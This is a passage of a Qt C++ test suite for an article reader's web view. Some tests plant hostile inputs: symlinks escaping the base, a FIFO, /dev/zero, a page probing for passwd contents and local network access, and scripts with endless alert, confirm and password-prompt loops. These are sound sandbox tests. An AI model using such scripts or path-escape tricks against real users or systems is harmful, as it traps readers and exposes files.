            QDesktopServices::unsetUrlHandler(QString::fromLatin1(scheme));
    });
    makeWindow();
    clickTitle(QStringLiteral("web"));
    clickLink(QStringLiteral("#news"));
    // clickLink() moves the mouse onto the link first, and that hover puts the address into the
    // status line.
    QCOMPARE(Child<QStatusBar>(*FWindow, "Status")->currentMessage(), QStringLiteral("http://mobirum.example/news"));
    // The address reaches the handler only after the engine has processed the click, so the
    // comparison is repeated until it arrives.
    QTRY_COMPARE(browser.urls.size(), 1);
    QCOMPARE(browser.urls.at(0), QUrl(QStringLiteral("http://mobirum.example/news")));
    clickLink(QStringLiteral("#mail"));
    QTRY_COMPARE(browser.urls.size(), 2);
    QCOMPARE(browser.urls.at(1), QUrl(QStringLiteral("mailto:avtor@mobirum.example")));
    clickLink(QStringLiteral("a[target]")); // the credit line's project link, for a new window
    QTRY_COMPARE(browser.urls.size(), 3);
    QCOMPARE(browser.urls.at(2).scheme(), QStringLiteral("http"));

    // None of the three clicks may have moved the view: it still shows the page and the history
    // has not grown.
    QCOMPARE(Child<PageView>(*FWindow, "text")->currentLocalPath(), page(QStringLiteral("web")));
    QVERIFY(Evaluate(Child<PageView>(*FWindow, "text"), QStringLiteral("document.body.innerText")).toString().contains(QStringLiteral("Новости")));
    QCOMPARE(historyNames(), QStringList{QStringLiteral("web")});

    // A link the system has no program for gets a word instead of nothing.
    QObject nobody;
    // The named slot does not exist, so calling it fails and opening the address reports failure,
    // just as on a system without a fitting program.
    QDesktopServices::setUrlHandler(QStringLiteral("http"), &nobody, "noSuchMethod");
    clickLink(QStringLiteral("#news"));
    QTRY_COMPARE(FErrors.size(), 1);
    QVERIFY2(FErrors.at(0).contains(QStringLiteral("http://mobirum.example/news")), qPrintable(FErrors.at(0)));
    QDesktopServices::unsetUrlHandler(QStringLiteral("http"));
}

// In place of a page it cannot show the view shows a page of the program's own that names it.
void TestPageView::view_servesOnlyTheBaseAndTheWorkingFolder_data()
{
    QTest::addColumn<QString>("where"); // "outside", "link", "missing"
    QTest::addColumn<QString>("notice");
    QTest::newRow("a page outside the base and the working folder") << QStringLiteral("outside")
                                                                    << QStringLiteral("Страница вне базы");
    QTest::newRow("a link in the base to a page outside") << QStringLiteral("link") << QStringLiteral("Страница вне базы");
    QTest::newRow("a missing page") << QStringLiteral("missing") << QStringLiteral("Страница не найдена");
    QTest::newRow("a FIFO named like a page") << QStringLiteral("fifo") << QStringLiteral("Страница не найдена");
    QTest::newRow("a page linked to /dev/zero") << QStringLiteral("zero") << QStringLiteral("Страница не найдена");
}

void TestPageView::view_servesOnlyTheBaseAndTheWorkingFolder()
{
    QFETCH(QString, where);
    QFETCH(QString, notice);
    // A second temporary folder, belonging neither to the base nor to the working folder. It holds
    // the text that must not appear.
    QTemporaryDir elsewhere;
    const QString secret = elsewhere.path() + QStringLiteral("/secret.html");
    writeBytes(secret, QByteArrayLiteral("<html><body>SECRET</body></html>"));
    QString address = secret;
    if (where == QLatin1String("link")) {
        address = FBase + QStringLiteral("Articles/Tel/secret.html");
        // The link's own path lies in the base but its target does not, so checking the path as
        // written would not be enough.
        QVERIFY(QFile::link(secret, address));
    } else if (where == QLatin1String("missing")) {
        address = FBase + QStringLiteral("Articles/Tel/gone.html");
    } else if (where == QLatin1String("fifo")) {
        address = FBase + QStringLiteral("Articles/Tel/fifo.html");
        // Opening a FIFO for reading blocks until somebody writes to it. The view has to find out
        // that this is no regular file before it reads, or the program would hang here.
        QCOMPARE(::mkfifo(QFile::encodeName(address).constData(), 0644), 0);
    } else if (where == QLatin1String("zero")) {
        address = FBase + QStringLiteral("Articles/Tel/zero.html");
        // Reading this device never comes to an end, so a view that tried to load it whole would
        // run out of memory.
        QVERIFY(QFile::link(QStringLiteral("/dev/zero"), address));
    }
    makeWindow();

    QSignalSpy loaded(Child<PageView>(*FWindow, "text"), &QWebEngineView::loadFinished);
    Child<PageView>(*FWindow, "text")->navigate(address);
    // The notice is itself a page that loads successfully, so the load counts as good even though
    // the requested page is refused.
    waitForLoad(loaded);
    const QString shown = Evaluate(Child<PageView>(*FWindow, "text"), QStringLiteral("document.documentElement.innerText")).toString();
    QVERIFY(!shown.contains(QStringLiteral("SECRET")));
    QVERIFY2(shown.contains(notice), qPrintable(shown));
    // The notice names the address that was asked for. For the link this is the link's path and
    // not that of its target.
    QVERIFY2(shown.contains(address), qPrintable(shown));
}

// A second copy of the program removes the working folder when it closes: before the click,
// or even between the page's preparation and the engine's request for the stylesheet.
void TestPageView::view_workingFolderGone_comesBackBeforeThePage_data()
{
    QTest::addColumn<QString>("removed"); // a file name, or empty for the whole folder
    // False removes the files before the click; true removes them after the page was prepared but
    // before the engine asks for its stylesheet and pictures.
    QTest::addColumn<bool>("afterPreparation");
    QTest::newRow("the whole folder, before the click") << QString() << false;
    QTest::newRow("the stylesheet alone, before the click") << QStringLiteral("css.css") << false;
    QTest::newRow("the whole folder, once the page is prepared") << QString() << true;
}

void TestPageView::view_workingFolderGone_comesBackBeforeThePage()
{
    QFETCH(QString, removed);
    QFETCH(bool, afterPreparation);
    makeWindow();
    const QString workDir = FWindow->GetWorkDir();
    // Both strings are captured by value, because one case stores this lambda in the view, where
    // it outlives the test function.
    auto remove = [workDir, removed] {
        if (removed.isEmpty())
            QDir(workDir).removeRecursively();
        else
            QFile::remove(workDir + removed);
    };
    if (afterPreparation) {
        // Wraps the report already installed. The original runs first and prepares the page; then
        // the folder disappears, so the page already points to files that are gone when the engine
        // comes for them.
        Child<PageView>(*FWindow, "text")->beforeNavigate = [remove, report = Child<PageView>(*FWindow, "text")->beforeNavigate](const QString &address) {
            report(address);
            remove();
        };
    } else {
        remove();
    }

    clickTitle(QStringLiteral("a"));
    // The folder must be complete on disk again, not merely answered for in the view.
    QVERIFY(PageResourcesPresent(workDir));
    QCOMPARE(Evaluate(Child<PageView>(*FWindow, "text"), QStringLiteral("getComputedStyle(document.body).fontSize")).toString(),
             kStyledFontSize);
    QCOMPARE(Evaluate(Child<PageView>(*FWindow, "text"), QStringLiteral("document.images[0].naturalWidth")).toInt(), 354);
    QVERIFY2(FErrors.isEmpty(), qPrintable(FErrors.join(QLatin1Char('\n'))));
}

// The page's addresses are the folder's path; characters outside plain ASCII must survive the
// code page 1251 page and the view's URL handling.
void TestPageView::view_workingFolderWithCyrillicPath_pagesStillStyled()
{
    // Cyrillic letters, a space and a # in one name. Unescaped, the # would cut the rest of the
    // path off as a fragment.
    const QString runtime = FRuntime->path() + QStringLiteral("/Рабочая папка #1");
    QVERIFY(QDir().mkdir(runtime));
    QFile::setPermissions(runtime, kOwnerOnly);
    // This replaces the value set by init() and has to happen before the window is made. The check
    // after makeWindow() confirms that the working folder really went there; otherwise the test
    // would pass without testing the path.
    qputenv("XDG_RUNTIME_DIR", runtime.toLocal8Bit());
    makeWindow();
    QVERIFY(FWindow->GetWorkDir().startsWith(runtime));

    clickTitle(QStringLiteral("a"));
    QCOMPARE(Evaluate(Child<PageView>(*FWindow, "text"), QStringLiteral("getComputedStyle(document.body).fontSize")).toString(),
             kStyledFontSize);
    QCOMPARE(Evaluate(Child<PageView>(*FWindow, "text"), QStringLiteral("document.images[0].naturalWidth")).toInt(), 354);
}

// Everything the page tries happens at once when it loads and in the next 1.5 seconds; the
// refresh comes after 1 second. Nothing may leave the view, and nothing of the file be read.
void TestPageView::view_hostilePage_readsNothingReachesNothingOpensNothing()
{
    // listen() without a port lets the system choose a free one, which is then written into the
    // page.
    QTcpServer network;
    QVERIFY(network.listen(QHostAddress::LocalHost));
    int reached = 0;
    // A bare connection already counts, whether or not a request follows, and is dropped at once.
    connect(&network, &QTcpServer::newConnection, this, [&] {
        ++reached;
        delete network.nextPendingConnection();
    });
    const QStringList schemes = {QStringLiteral("http"), QStringLiteral("https"), QStringLiteral("mailto"),
                                 QStringLiteral("ssh"), QStringLiteral("file"), QStringLiteral("ws")};
    // Catches whatever the program would hand to the system. The list of schemes covers those the
    // page tries, so an address let through is recorded here and starts no real program.
    UrlCatcher system;
    for (const QString &scheme : schemes)
        QDesktopServices::setUrlHandler(scheme, &system, "open");
    auto restore = qScopeGuard([&schemes] {
        for (const QString &scheme : schemes)
            QDesktopServices::unsetUrlHandler(scheme);
    });
    const QString evil = page(QStringLiteral("evil"));
    writeBytes(evil, HostilePage(network.serverPort()));
    makeWindow();

    QSignalSpy loaded(Child<PageView>(*FWindow, "text"), &QWebEngineView::loadFinished);
    Child<PageView>(*FWindow, "text")->navigate(evil);
    waitForLoad(loaded);
    // Read in the application world, where the page's scripts cannot interfere with the answer.
    // The value is set 1.5 seconds after the script ran.
    QTRY_COMPARE_WITH_TIMEOUT(Evaluate(Child<PageView>(*FWindow, "text"), QStringLiteral("document.getElementById('out').dataset.done"),
                                       QWebEngineScript::ApplicationWorld).toString(),
                              QStringLiteral("yes"), kLoadTimeout);
    // One more second for anything that is slow to get out, since the checks that follow are for
    // things that did not happen.
    QTest::qWait(1000);

    const QString dom = Evaluate(Child<PageView>(*FWindow, "text"), QStringLiteral("document.documentElement.outerHTML"),
                                 QWebEngineScript::ApplicationWorld).toString();
    // The text a passwd file typically begins with. It is looked for in the whole document, so it
    // does not matter which of the attempts might have brought it in.
    QVERIFY2(!dom.contains(QStringLiteral("root:")), qPrintable(dom));
    // A dataset is a special object; copying it into a plain one lets it arrive as a map of
    // strings.
    const QVariantMap reports = Evaluate(Child<PageView>(*FWindow, "text"), QStringLiteral("Object.assign({}, document.getElementById('out').dataset)"),
                                         QWebEngineScript::ApplicationWorld).toMap();
    QCOMPARE(reports.value(QStringLiteral("popup")).toString(), QStringLiteral("blocked"));
    QCOMPARE(reports.value(QStringLiteral("net")).toString(), QStringLiteral("blocked"));
    QCOMPARE(reached, 0);
    QCOMPARE(system.urls, QList<QUrl>());
    QCOMPARE(Child<PageView>(*FWindow, "text")->currentLocalPath(), evil);
    QCOMPARE(historyNames(), QStringList{QStringLiteral("evil")});

    // The reader's own click on the page's link still goes to the system browser, once.
    clickLink(QStringLiteral("#web"));
    QTRY_COMPARE(system.urls.size(), 1);
    // The path tells the link from the page's other addresses, which all have paths of their own.
    QCOMPARE(system.urls.at(0).path(), QStringLiteral("/link"));
    // Waits before counting again, so that a second hand-over of the same click would have time to
    // show up.
    QTest::qWait(300);
    QCOMPARE(system.urls.size(), 1);
    QCOMPARE(reached, 0);
}

// Every attempt of the page's, in the page and in the frames it makes, against a UDP and a TCP
// listener on this machine: not one packet or connection may arrive.
void TestPageView::view_hostilePage_peerConnectionsAndBackgroundRequests_reachNoListener()
{
    QUdpSocket udp;
    // No port is given, so the system picks a free one; the page gets it as its STUN and TURN
    // address.
    QVERIFY(udp.bind(QHostAddress::LocalHost));
    int packets = 0;
    connect(&udp, &QUdpSocket::readyRead, this, [&] {
        // One signal may stand for several datagrams, so they are all taken out here; those left
        // behind could go uncounted.
        while (udp.hasPendingDatagrams()) {
            udp.receiveDatagram();
            ++packets;
        }
    });
    QTcpServer tcp;
    QVERIFY(tcp.listen(QHostAddress::LocalHost));
    int connections = 0;
    QByteArray received; // what came over them, to tell which attempt got out
    connect(&tcp, &QTcpServer::newConnection, this, [&] {
        // Drained in a loop for the same reason. The sockets stay open to collect what is sent, so
        // a failing run can say which attempt it was.
        while (QTcpSocket *socket = tcp.nextPendingConnection()) {
            ++connections;
            connect(socket, &QTcpSocket::readyRead, this, [&received, socket] { received += socket->readAll(); });
        }
    });
    const QString evil = page(QStringLiteral("evil"));
    writeBytes(evil, NetworkHostilePage(udp.localPort(), tcp.serverPort()));
    makeWindow();
    PageView *view = Child<PageView>(*FWindow, "text");
    // The engine has its switches; the programs the reader's links start do not inherit them.
    QVERIFY(!qgetenv("QTWEBENGINE_CHROMIUM_FLAGS").contains("webrtc"));

    QSignalSpy loaded(view, &QWebEngineView::loadFinished);
    view->navigate(evil);
    waitForLoad(loaded);
    // The attribute is missing until everything was tried; the empty string then keeps the wait
    // going.
    const QString done = QStringLiteral("document.getElementById('out').dataset.done || ''");
    // The page may need about 8 seconds if its frames do not answer, well within the timeout.
    QTRY_VERIFY_WITH_TIMEOUT(!Evaluate(view, done, QWebEngineScript::ApplicationWorld).toString().isEmpty(),
                             kLoadTimeout);
    // For the log only. It shows how the attempts ended, for example "page:none" where the engine
    // offers no peer connection at all.
    qInfo("the page's attempts: %s",
          qPrintable(Evaluate(view, done, QWebEngineScript::ApplicationWorld).toString()));
    // Whatever got out may still be on its way.
    (void)QTest::qWaitFor([&] { return packets > 0 || connections > 0; }, 1500);
    // The request lines are picked out of the received bytes by their HTTP version, again just for
    // the message.
    QStringList requests;
    for (const QByteArray &line : received.split('\n')) {
        if (line.contains(" HTTP/1.1"))
            requests << QString::fromLatin1(line.trimmed());
    }
    qInfo("heard: %d UDP packets, %d TCP connections, requests: %s", packets, connections,
          qPrintable(requests.join(QStringLiteral(", "))));
    QCOMPARE(packets, 0);
    QCOMPARE(connections, 0);
}

// A page that, once the reader has clicked in it, asks for boxes without end or to be stayed
// on: no box comes up, the reader still goes to another article, and Ctrl+Q still closes the
// window. A box that does come up is counted and closed, so the test goes on to fail instead of
// hanging.
void TestPageView::view_pageDialogs_neverShown_neverHoldTheReader_data()
{
    // The endless loops sit inside setTimeout(), so they begin after the mouse handler has
    // returned. The handler sets the title "clicked" at its end, and the test waits for that
    // title; a loop started directly would never let it get there.
    QTest::addColumn<QString>("script");
    QTest::newRow("alert without end") << QStringLiteral("setTimeout(() => { for (;;) alert('Нажмите ОК'); });");
    QTest::newRow("confirm until OK") << QStringLiteral("setTimeout(() => { while (!confirm('Остаться?')) {} });");
    QTest::newRow("prompt until answered") << QStringLiteral("setTimeout(() => { while (prompt('Пароль:') === null) {} });");
    QTest::newRow("beforeunload") << QStringLiteral(
        "addEventListener('beforeunload', e => { e.preventDefault(); e.returnValue = 'Останьтесь'; });");
}

void TestPageView::view_pageDialogs_neverShown_neverHoldTheReader()
{
    QFETCH(QString, script);
    const QString nagging = page(QStringLiteral("nagging"));
    // The handler runs at the first mouse press only, so clicking again while waiting does not
    // start the script twice.
    writeLines(nagging, {QStringLiteral("<html><body><p>Злая страница</p><script>"),
                         QStringLiteral("addEventListener('mousedown', () => { %1 document.title = 'clicked'; },"
                                        " {once: true});")
                             .arg(script),
                         QStringLiteral("</script></body></html>")});
    makeWindow();
    PageView *view = Child<PageView>(*FWindow, "text");
    int boxes = 0;
    QTimer closer;
    // A modal box runs an event loop of its own in which this timer still fires. It can therefore
    // close a box while the call that opened it has not returned.
    connect(&closer, &QTimer::timeout, this, [&boxes] {
        if (QWidget *box = QApplication::activeModalWidget()) {
            ++boxes;
            box->close();
        }
    });
    closer.start(50);

    // The reader's click, as the page hears it (a page may only ask to be stayed on after one).
    // The surface is the one after the navigation: the engine may give a new page a new one.
    const auto openNagging = [&]() -> QWidget * {
        QSignalSpy loaded(view, &QWebEngineView::loadFinished);
        view->navigate(nagging);
        if (!loaded.wait(kLoadTimeout))
            return nullptr;
        QWidget *surface = view->focusProxy();
        // At most 50 clicks with 200 ms for each, about 10 seconds in all. A single click might
        // come before the new page accepts input and be lost.
        for (int click = 0; surface && click < 50 && view->title() != QLatin1String("clicked"); ++click) {
            QTest::mouseClick(surface, Qt::LeftButton, {}, QPoint(10, 10));
            (void)QTest::qWaitFor([&] { return view->title() == QLatin1String("clicked"); }, 200);
        }
        return view->title() == QLatin1String("clicked") ? surface : nullptr;
    };
    // First round: the reader leaves for another article while the script is busy or asks to be
    // stayed on.
    QVERIFY(openNagging());
    clickTitle(QStringLiteral("a"));
    QCOMPARE(view->currentLocalPath(), page(QStringLiteral("a")));
    QCOMPARE(boxes, 0);

    // Second round with a fresh page: the window has to close by the keyboard, with the focus
    // inside the page that tries to hold it.
    QWidget *surface = openNagging();
    QVERIFY(surface);
    surface->setFocus();
    QTest::keyClick(surface, Qt::Key_Q, Qt::ControlModifier);
    QTRY_VERIFY_WITH_TIMEOUT(!FWindow->isVisible(), kLoadTimeout);
    QCOMPARE(boxes, 0);
}

// The program's own small menu: Назад, Копировать, Выделить всё, Найти на странице, Печать.
void TestPageView::view_contextMenu_isTheProgramsOwn()
{
    makeWindow();
    clickTitle(QStringLiteral("a"));
    QWidget *surface = Child<PageView>(*FWindow, "text")->focusProxy();
    QVERIFY(surface);
    // An arbitrary spot on the page; the menu opens once the engine has reported the click, hence
    // the wait below.
    QTest::mouseClick(surface, Qt::RightButton, {}, QPoint(200, 200));
    QTRY_VERIFY_WITH_TIMEOUT(Child<QMenu>(*FWindow, "tmenu")->isVisible(), kLoadTimeout);
    QStringList items;
    // Separators are skipped and the ampersands that mark access keys removed, so the comparison
    // covers the visible words and their order.
    for (const QAction *action : Child<QMenu>(*FWindow, "tmenu")->actions()) {
        if (!action->isSeparator())
            items << action->text().remove(QLatin1Char('&'));
    }
    QCOMPARE(items, (QStringList{QStringLiteral("Назад"), QStringLiteral("Вперёд"), QStringLiteral("Копировать"),
                                 QStringLiteral("Выделить всё"), QStringLiteral("Найти на странице..."),
                                 QStringLiteral("Печать...")}));
    // Only one page has been opened, so there is nothing to go back to.
    QVERIFY(!Child<QAction>(*FWindow, "actBack")->isEnabled());
    QVERIFY(!Child<QAction>(*FWindow, "actCopy")->isEnabled()); // nothing selected yet

    Child<QAction>(*FWindow, "actSelectAll")->trigger();
    // Closed so that the next right click opens it anew, with its entries brought up to date for
    // the selection.
    Child<QMenu>(*FWindow, "tmenu")->close();
    QTRY_VERIFY(Child<PageView>(*FWindow, "text")->hasSelection());
    // Emptied first, so that the text found at the end can only come from the copy made here.
    QApplication::clipboard()->clear();
    QTest::mouseClick(surface, Qt::RightButton, {}, QPoint(200, 200));
    QTRY_VERIFY_WITH_TIMEOUT(Child<QMenu>(*FWindow, "tmenu")->isVisible(), kLoadTimeout);
    QVERIFY(Child<QAction>(*FWindow, "actCopy")->isEnabled());
    Child<QAction>(*FWindow, "actCopy")->trigger();
    Child<QMenu>(*FWindow, "tmenu")->close();
    QTRY_VERIFY(QApplication::clipboard()->text().contains(QStringLiteral("Дальше: страница Б")));
}

// The box comes up inside the engine's before-navigation call; the page loads once it is closed.
void TestPageView::view_errorBoxDuringNavigation_pageStillLoads()
{
    // Takes off the collector that init() installed, so the message comes up as a real box, which
    // is what this test needs.
    SetMessageSink({});
    makeWindow();
    QString shownMessage;
    QTimer closer;
    // The box blocks the navigation until it is closed, and clickTitle() waits all that time. The
    // timer fires within the box's own event loop, keeps its text and accepts it.
    connect(&closer, &QTimer::timeout, this, [&] {
        if (auto *box = qobject_cast<QMessageBox *>(QApplication::activeModalWidget())) {
            shownMessage = box->text();
            box->accept();
        }
    });
    closer.start(10);
    clickTitle(QStringLiteral("short"));
    QVERIFY2(shownMessage.contains(QDir::toNativeSeparators(page(QStringLiteral("short")))), qPrintable(shownMessage));
    QCOMPARE(Child<PageView>(*FWindow, "text")->currentLocalPath(), page(QStringLiteral("short")));
    const QString shown = Evaluate(Child<PageView>(*FWindow, "text"), QStringLiteral("document.body.innerText")).toString();
    QVERIFY2(shown.contains(QStringLiteral("Коротко")), qPrintable(shown));
    // The page is on the screen but was reported as faulty, so it does not enter the history.
    QVERIFY(FWindow->history().isEmpty());
}

// A base on a CD or a write-protected stick, a full disk, a page the user may not write: the
// page on disk stays as it is, and the view shows it prepared all the same.
void TestPageView::view_pageThatCannotBeWritten_showsStyledWithoutError_data()
{
    QTest::addColumn<QString>("why"); // "read-only", "full", "no permission"
    QTest::newRow("a read-only file system") << QStringLiteral("read-only");
    QTest::newRow("a full disk") << QStringLiteral("full");
    QTest::newRow("no permission to replace the page") << QStringLiteral("no permission");
}

void TestPageView::view_pageThatCannotBeWritten_showsStyledWithoutError()
{
    QFETCH(QString, why);
    AtomicWriteCalls saved = SystemAtomicWriteCalls();
    // Captures "saved" by reference: it puts back whatever the variable holds at the end,
    // including the table stored into it further down.
    auto restore = qScopeGuard([&saved] { SetAtomicWriteCalls(saved); });
    if (why == QLatin1String("no permission")) {
        AtomicWriteCalls calls = SystemAtomicWriteCalls();
        const QByteArray base = QFile::encodeName(FBase);
        // Refuses just the last step of an atomic write, the rename onto the page, and only for
        // targets inside the base. All other renames go through, so the working folder can still
        // be filled.
        calls.rename = [base, system = calls.rename](const char *from, const char *to) {
            if (!QByteArray(to).startsWith(base))
                return system(from, to);
            // A failing system call returns -1 and leaves its reason in errno, so the replacement
            // has to do both.
            errno = EACCES;
            return -1;
        };
        saved = SetAtomicWriteCalls(calls);
    } else {
        FDisk = std::make_unique<SmallFileSystem>(FBaseDir->path(), 1024);
        // Mounting may not be permitted on the machine running the tests; then the row is skipped
        // with the reason instead of failing.
        if (!FDisk->isMounted())
            QSKIP(qPrintable(FDisk->why()));
        // The new disk hides the base written by init(), so it is written once more. Only
        // afterwards is the disk filled up or made read-only, since neither state would let the
        // pages be created.
        makeBase();
        QVERIFY(why == QLatin1String("full") ? FDisk->fill() : FDisk->makeReadOnly());
    }
    // Taken before the window opens, so that any later write to the page shows in the comparison
    // at the end.
    const QByteArray onDisk = readBytes(page(QStringLiteral("a")));
    makeWindow();

    clickTitle(QStringLiteral("a"));
    QCOMPARE(Evaluate(Child<PageView>(*FWindow, "text"), QStringLiteral("getComputedStyle(document.body).fontSize")).toString(),
             kStyledFontSize);
    QCOMPARE(Evaluate(Child<PageView>(*FWindow, "text"), QStringLiteral("document.images[0].naturalWidth")).toInt(), 354);
    QCOMPARE(historyNames(), QStringList{QStringLiteral("a")});
    QVERIFY2(FErrors.isEmpty(), qPrintable(FErrors.join(QLatin1Char('\n'))));
    QCOMPARE(readBytes(page(QStringLiteral("a"))), onDisk);
}

// Three occurrences ignoring case, two of them when case counts; Escape takes the highlight away.
void TestPageView::findBar_countsHighlightsAndWalksTheOccurrences()
{
    makeWindow();
    clickTitle(QStringLiteral("long"));
    QVERIFY(!Child<FindBar>(*FWindow, "findBar")->isVisible());
    Child<QAction>(*FWindow, "actFind")->trigger();
    QVERIFY(Child<FindBar>(*FWindow, "findBar")->isVisible());
    QCOMPARE(QApplication::focusWidget(), Child<FindBar>(*FWindow, "findBar")->eFind);

    Child<FindBar>(*FWindow, "findBar")->eFind->insert(QStringLiteral("аккумулятор")); // typed: QTest knows only ASCII keys
    // Three paragraphs with two occurrences each make six as long as case is ignored.
    waitForFind(QStringLiteral("1 из 6"));
    QTest::keyClick(Child<FindBar>(*FWindow, "findBar")->eFind, Qt::Key_Return);
    waitForFind(QStringLiteral("2 из 6"));
    Child<QAction>(*FWindow, "actFindNext")->trigger();
    waitForFind(QStringLiteral("3 из 6"));
    Child<QAction>(*FWindow, "actFindPrevious")->trigger();
    waitForFind(QStringLiteral("2 из 6"));
    // Return goes forward and Shift+Return goes back, just as the two actions do.
    QTest::keyClick(Child<FindBar>(*FWindow, "findBar")->eFind, Qt::Key_Return, Qt::ShiftModifier);
    waitForFind(QStringLiteral("1 из 6"));
    Child<QAction>(*FWindow, "actFindPrevious")->trigger(); // round to the last
    waitForFind(QStringLiteral("6 из 6"));
    // The sixth occurrence is in paragraph 49 of 60, too far down to be seen without scrolling.
    QTRY_VERIFY(Evaluate(Child<PageView>(*FWindow, "text"), QStringLiteral("window.scrollY")).toInt() > 0);

    // The search starts over from the first match. The lower-case word stands once in each of the
    // three paragraphs, which leaves 3.
    Child<FindBar>(*FWindow, "findBar")->cbCase->setChecked(true);
    waitForFind(QStringLiteral("1 из 3"));
    Child<FindBar>(*FWindow, "findBar")->eFind->setText(QStringLiteral("нет такого слова"));
    waitForFind(QStringLiteral("Не найдено"));
    // The capitalised form also occurs three times, but it is the other word in the paragraph; the
    // selection checked at the end shows that this one was found.
    Child<FindBar>(*FWindow, "findBar")->eFind->setText(QStringLiteral("Аккумулятор"));
    waitForFind(QStringLiteral("1 из 3"));

    // Scrolling to the match may lag behind the count, so the position is read after a pause. The
    // same pause after Escape gives an unwanted jump time to happen.
    QTest::qWait(200);
    const int scrolled = Evaluate(Child<PageView>(*FWindow, "text"), QStringLiteral("window.scrollY")).toInt();
    QTest::keyClick(Child<FindBar>(*FWindow, "findBar")->eFind, Qt::Key_Escape);
    QVERIFY(!Child<FindBar>(*FWindow, "findBar")->isVisible());
    QTest::qWait(200);
    QCOMPARE(Evaluate(Child<PageView>(*FWindow, "text"), QStringLiteral("window.scrollY")).toInt(), scrolled); // the reader stays put
    // The engine hands the occurrence it stood on to the page's selection when the find ends.
    QTRY_COMPARE(Evaluate(Child<PageView>(*FWindow, "text"), QStringLiteral("window.getSelection().toString()")).toString(),
                 QStringLiteral("Аккумулятор"));
}

// Each key in each place: the window's shortcuts work with the keyboard in the page or the
// tree; Backspace is the field's own inside a text field.
void TestPageView::keys_reachTheReaderFromAnywhereInTheWindow_data()
{
    QTest::addColumn<QString>("where"); // "page", "tree" or "field" (the find bar's)
    QTest::addColumn<int>("key");
    QTest::addColumn<int>("modifiers");
    QTest::addColumn<QString>("effect"); // "back", "none", "find", "zoom in", "zoom out", "zoom reset"
    QTest::newRow("Alt+Left in the page") << "page" << int(Qt::Key_Left) << int(Qt::AltModifier) << "back";
    QTest::newRow("Alt+Left in the tree") << "tree" << int(Qt::Key_Left) << int(Qt::AltModifier) << "back";
    QTest::newRow("Backspace in the page") << "page" << int(Qt::Key_Backspace) << 0 << "back";
    QTest::newRow("Backspace in the tree") << "tree" << int(Qt::Key_Backspace) << 0 << "back";
    // The one row where the key must not lead back: the field deletes a letter, and the history
    // stays as it was.
    QTest::newRow("Backspace in a text field") << "field" << int(Qt::Key_Backspace) << 0 << "none";
    QTest::newRow("Ctrl+F in the page") << "page" << int(Qt::Key_F) << int(Qt::ControlModifier) << "find";
    QTest::newRow("Ctrl+F in the tree") << "tree" << int(Qt::Key_F) << int(Qt::ControlModifier) << "find";
    QTest::newRow("Ctrl+plus in the page") << "page" << int(Qt::Key_Plus) << int(Qt::ControlModifier) << "zoom in";
    QTest::newRow("Ctrl+= in the tree") << "tree" << int(Qt::Key_Equal) << int(Qt::ControlModifier) << "zoom in";
    QTest::newRow("Ctrl+minus in the page") << "page" << int(Qt::Key_Minus) << int(Qt::ControlModifier) << "zoom out";
    QTest::newRow("Ctrl+0 in the page") << "page" << int(Qt::Key_0) << int(Qt::ControlModifier) << "zoom reset";
}

void TestPageView::keys_reachTheReaderFromAnywhereInTheWindow()
{
    QFETCH(QString, where);
    QFETCH(int, key);
    QFETCH(int, modifiers);
    QFETCH(QString, effect);
    makeWindow();
    clickTitle(QStringLiteral("a"));
    QSignalSpy loaded(Child<PageView>(*FWindow, "text"), &QWebEngineView::loadFinished);
    // Follows the first link of page a to page b, so that Back has somewhere to go in every row.
    clickLink(QStringLiteral("a"));
    waitForLoad(loaded);
    QCOMPARE(historyNames(), (QStringList{QStringLiteral("b"), QStringLiteral("a")}));
    // Resetting the zoom would show nothing at 100, so that row begins at 150. The others begin at
    // 100, where one step up or down can be seen.
    Child<PageView>(*FWindow, "text")->setZoomPercent(where == QLatin1String("page") && effect == QLatin1String("zoom reset") ? 150 : 100);

    QWidget *target = Child<PageView>(*FWindow, "text")->focusProxy();
    if (where == QLatin1String("tree")) {
        target = Child<QTreeWidget>(*FWindow, "tree");
    } else if (where == QLatin1String("field")) {
        Child<QAction>(*FWindow, "actFind")->trigger();
        target = Child<FindBar>(*FWindow, "findBar")->eFind;
        // Two letters, so that a Backspace handled by the field leaves "D", while one taken by the
        // window would leave "Da".
        QTest::keyClicks(target, QStringLiteral("Da"));
    }
    FWindow->activateWindow();
    target->setFocus();
    // Key events mean something here only once the focus has arrived, and activating a window
    // takes time.
    QTRY_COMPARE(QApplication::focusWidget(), target);
    loaded.clear();
    QTest::keyClick(target, Qt::Key(key), Qt::KeyboardModifiers(modifiers));

    if (effect == QLatin1String("back")) {
        waitForLoad(loaded);
        QCOMPARE(Child<PageView>(*FWindow, "text")->currentLocalPath(), page(QStringLiteral("a")));
    } else {
        // Where no page is to load there is no signal to wait for, so a short pause lets a wrong
        // step back show itself.
        QTest::qWait(100);
        QCOMPARE(historyNames(), (QStringList{QStringLiteral("b"), QStringLiteral("a")}));
    }
    if (where == QLatin1String("field"))
        QCOMPARE(Child<FindBar>(*FWindow, "findBar")->eFind->text(), QStringLiteral("D"));
    QCOMPARE(Child<FindBar>(*FWindow, "findBar")->isVisible(), effect == QLatin1String("find") || where == QLatin1String("field"));
    // One step from 100 leads to 110 or to 90. All other keys, the reset included, must end at
    // 100.
    const int zoom = effect == QLatin1String("zoom in") ? 110 : effect == QLatin1String("zoom out") ? 90 : 100;
    QCOMPARE(Child<PageView>(*FWindow, "text")->zoomPercent(), zoom);
}

// A long page left halfway down for another one comes back halfway down, by the Back button,
// the keyboard or the mouse's back button.
void TestPageView::back_returnsToWhereTheReaderWas()
{
    makeWindow();
    // A small window makes the page much longer than the view, so that it can be scrolled well
    // past 400.
    FWindow->resize(700, 420);
    clickTitle(QStringLiteral("long"));
    Evaluate(Child<PageView>(*FWindow, "text"), QStringLiteral("window.scrollTo(0, 400)"));
    // page()->scrollPosition() is what the engine has reported to the program, and it follows the
    // page's own scrollY with a delay. Waiting for it makes sure that the view knows the position
    // before the page is left.
    QTRY_COMPARE(Child<PageView>(*FWindow, "text")->page()->scrollPosition().y(), 400.0);
    // The reader reads on down to the link, and the view has drawn the page there.
    const int leftAt = Evaluate(Child<PageView>(*FWindow, "text"), QStringLiteral("document.getElementById('toA').scrollIntoView(); window.scrollY")).toInt();
    QVERIFY(leftAt > 400);
    QTRY_COMPARE(Child<PageView>(*FWindow, "text")->page()->scrollPosition().y(), double(leftAt));
    QSignalSpy loaded(Child<PageView>(*FWindow, "text"), &QWebEngineView::loadFinished);
    clickLink(QStringLiteral("#toA"));
    waitForLoad(loaded);
    QCOMPARE(Child<PageView>(*FWindow, "text")->currentLocalPath(), page(QStringLiteral("a")));
